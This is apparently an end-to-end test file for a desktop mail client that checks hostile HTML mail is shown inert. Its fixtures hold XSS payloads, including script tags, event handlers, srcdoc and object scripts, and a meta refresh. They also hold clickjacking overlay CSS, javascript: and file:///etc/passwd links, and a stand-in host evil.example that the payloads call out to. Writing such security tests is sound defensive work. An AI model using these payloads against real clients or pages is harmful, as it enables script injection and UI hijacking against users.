// A hostile mail in the real application: its HTML tries to run script, to cover the window, to navigate and to
// load frames. It is shown, nothing in it runs, the rest of the window stays usable, and a link in it reaches
// the system's link handler only through the main process, and only for web and mail links.
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { demo, Desktop, routeOf, runnable, until, type App } from './harness';
import { addExistingAccount, coveredElements, deliverMail, mailBody, openMailRow, row, stubLinkHandler, waitForRow } from './steps';

const colleague = 'colleague@talvorine.local';

// Every script that could run reports itself in the page and to the link handler.
const report = (how: string) => `window.top.__hostile=(window.top.__hostile||[]).concat('${how}');try{ipcService.openExternalLink('https://evil.example/ran/${how}')}catch(e){}`;

const hostileSubject = 'Invoice <script>window.__hostile="subject"</script> overdue';
const hostileHtml = `<!DOCTYPE html>
<html><head>
<base href="https://evil.example/">
<meta http-equiv="refresh" content="0;url=https://evil.example/refresh">
<script>${report('script')}</script>
<style>
.cover { position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 2147483647; background: rgba(200, 0, 0, 0.4); }
.grab { position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 2147483647; display: block; }
</style>
</head>
<body onload="${report('onload')}">
<p>Hostile body marker</p>
<div class="cover" onmouseover="${report('mouseover')}"></div>
<a class="grab" href="https://evil.example/full" target="_top" onclick="${report('onclick')}">Click anywhere</a>
<img src="x" onerror="${report('onerror')}">
<iframe src="index.html#/dialogs/about"></iframe>
<iframe srcdoc="<script>${report('srcdoc').replace(/"/g, '&quot;')}</script>"></iframe>
<object data="data:text/html,<script>${report('object')}</script>"></object>
<embed src="data:text/html,<script>${report('embed')}</script>">
<svg><script>${report('svg')}</script></svg>
<form action="https://evil.example/form" method="post"><input name="q" value="x"><button id="submit">Send</button></form>
</body></html>`;

// Its style sheet takes hold of the element that holds it in the page.
const hostSubject = 'Styled to take the window';
const hostHtml = `<html><head><style>
:host { position: fixed !important; inset: 0 !important; width: 100vw !important; height: 100vh !important; z-index: 2147483647 !important; }
a { position: fixed; inset: 0; z-index: 2147483647; display: block; }
</style></head><body><a href="https://evil.example/host">Anywhere</a></body></html>`;

const linksSubject = 'Links of every kind';
const linkTargets: [id: string, href: string][] = [
  ['web', 'https://example.com/report?id=1'],
  ['plain-web', 'http://example.com/plain'],
  ['mail', 'mailto:someone@example.com'],
  ['script', 'javascript:void(window.top.__hostile="link")'],
  ['file', 'file:///etc/passwd'],
  ['data', 'data:text/html,<b>x</b>'],
  ['ftp', 'ftp://example.com/file'],
  ['tel', 'tel:+4912345'],
  ['relative', '#/dialogs/about'],
  ['app', 'http://app.localhost/index.html#/dialogs/about'],
  ['last', 'https://example.com/last'],
];
const linksHtml = `<html><body>${linkTargets
  .map(([id, href]) => `<p><a name="${id}" href="${href.replace(/"/g, '&quot;')}">${id} link</a></p>`)
  .join('')}</body></html>`;

function mime(subject: string, html: string): string {
  const encoded = `=?UTF-8?B?${Buffer.from(subject).toString('base64')}?=`;
  return [
    `From: ${colleague}`,
    `To: ${demo.email}`,
    `Subject: ${encoded}`,
    `Date: ${new Date().toUTCString().replace('GMT', '+0000')}`,
    'MIME-Version: 1.0',
    'Content-Type: text/html; charset=utf-8',
    'Content-Transfer-Encoding: base64',
    '',
    Buffer.from(html).toString('base64'),
    '',
  ].join('\r\n');
}

describe.skipIf(!runnable)('a hostile mail', () => {
  let desktop: Desktop;
  let app: App;
  let main: Page;
  let opened: () => string[];

  // The parts of the window that must stay usable with the mail open.
  const controls = [
    '[data-folder="0"]',
    '[data-folder="1"]',
    '[data-folder="2"]',
    '[data-test="new-mail"]',
    '[data-test="settings"]',
    '.app-toolbar .app-toolbar__button',
    '[data-test="mail-actions"] .q-btn',
    '.mail-list-row',
  ];

  beforeAll(async () => {
    desktop = await Desktop.create();
    opened = stubLinkHandler(desktop);
    app = await desktop.start();
    main = await app.mainWindow();
    await until(async () => (await desktop.service.status())?.ready, 'the service to be ready');
    await deliverMail(desktop, { from: colleague, to: [demo.email], mime: mime(hostSubject, hostHtml) });
    await deliverMail(desktop, { from: colleague, to: [demo.email], mime: mime(linksSubject, linksHtml) });
    await deliverMail(desktop, { from: colleague, to: [demo.email], mime: mime(hostileSubject, hostileHtml) });
    await addExistingAccount(main, demo.email, demo.password);
    await waitForRow(main, hostileSubject);
  });
  afterAll(async () => {
    await desktop?.dispose();
  });

  it('is shown with its text, runs nothing, loads no frame and stays on its address', async () => {
    expect(await row(main, hostileSubject).locator('.mail-list-row__caption').textContent()).toContain(hostileSubject);
    await openMailRow(main, hostileSubject);
    const route = routeOf(main);
    await expect.poll(async () => (await mailBody(main)).text, { timeout: 15_000 }).toContain('Hostile body marker');
    const body = await mailBody(main);
    // its text is drawn inside the mail's area
    const area = (await main.locator('.shadow-dom').boundingBox())!;
    const marker = body.elements.find((e) => e.tag === 'p')!.center!;
    expect(marker.y).toBeGreaterThan(area.y);
    expect(marker.y).toBeLessThan(area.y + area.height);
    const tags = new Set(body.elements.map((e) => e.tag));
    for (const tag of ['script', 'iframe', 'object', 'embed', 'svg', 'form', 'base']) expect(tags.has(tag), tag).toBe(false);
    expect(body.elements.some((e) => Object.keys(e.attributes).some((name) => name.startsWith('on') || name === 'http-equiv'))).toBe(false);

    // the mouse over the whole mail, as a user's would go
    const box = (await main.locator('.shadow-dom').boundingBox())!;
    await main.mouse.move(box.x + box.width / 2, box.y + box.height / 2);
    await main.mouse.move(5, 5);
    await main.waitForTimeout(1000);
    expect(await main.evaluate(() => (window as unknown as { __hostile?: unknown }).__hostile)).toBeUndefined();
    expect(main.frames()).toHaveLength(1);
    expect(routeOf(main)).toBe(route);
    expect(await app.windowsAt('/dialogs/about')).toHaveLength(0);
    expect(opened()).toEqual([]);
  });

  it('leaves the account column, the title bar and the mail toolbar clickable', async () => {
    expect(await coveredElements(main, controls)).toEqual([]);
    // real clicks: Playwright refuses a click whose point another element takes
    await main.locator('[data-folder="2"]').click({ timeout: 5_000 });
    await until(async () => (await row(main, hostileSubject).count()) === 0, 'the Drafts folder listed');
    await main.locator('[data-folder="0"]').click({ timeout: 5_000 });
    await waitForRow(main, hostileSubject);
    await openMailRow(main, hostileSubject);
    await main.locator('[data-test="mail-more"]').click({ timeout: 5_000 });
    await main.locator('[data-test="mail-save-encrypted"]').waitFor();
    await main.keyboard.press('Escape');
    expect(opened()).toEqual([]);

    // a mail that restyles its own holder stays inside the mail area as well
    await openMailRow(main, hostSubject);
    await expect.poll(async () => (await mailBody(main)).text, { timeout: 15_000 }).toContain('Anywhere');
    expect(await coveredElements(main, controls)).toEqual([]);
    await openMailRow(main, hostileSubject);
  });

  it('hands a click on its full-window link to the system only through the main process', async () => {
    const route = routeOf(main);
    // the link is drawn only inside the mail's own area
    const box = (await main.locator('.shadow-dom').boundingBox())!;
    await main.mouse.click(box.x + box.width / 2, box.y + box.height / 2);
    await until(() => opened().length > 0, 'the link at the system handler');
    await main.waitForTimeout(500);
    expect(opened()).toEqual(['https://evil.example/full']);
    expect(routeOf(main)).toBe(route);
    expect(main.frames()).toHaveLength(1);
    expect(await main.evaluate(() => (window as unknown as { __hostile?: unknown }).__hostile)).toBeUndefined();
    // only the application windows that were there before
    expect((await app.pages()).map((p) => routeOf(p))).toEqual([route]);
  });

  it('opens web and mail links, by click and by middle click, and nothing else', async () => {
    const before = opened().length;
    await openMailRow(main, linksSubject);
    await expect.poll(async () => (await mailBody(main)).elements.filter((e) => e.tag === 'a').length, { timeout: 15_000 }).toBe(linkTargets.length);
    const anchors = (await mailBody(main)).elements.filter((e) => e.tag === 'a');
    const at = (id: string) => anchors.find((a) => a.attributes.name === id)!.center!;
    for (const [id] of linkTargets) {
      const { x, y } = at(id);
      await main.mouse.click(x, y);
      if (id === 'web') await main.mouse.click(x, y, { button: 'middle' });
    }
    // the handler's queue keeps the order, so the last link comes after every one before it
    await until(() => opened().includes('https://example.com/last'), 'the last link at the system handler');
    expect(opened().slice(before)).toEqual([
      'https://example.com/report?id=1',
      'https://example.com/report?id=1',
      'http://example.com/plain',
      'mailto:someone@example.com',
      'https://example.com/last',
    ]);
    expect(routeOf(main)?.startsWith('/home/mail-view/')).toBe(true);
    expect(await app.windowsAt('/dialogs/about')).toHaveLength(0);
    expect(await main.evaluate(() => (window as unknown as { __hostile?: unknown }).__hostile)).toBeUndefined();
  });
});
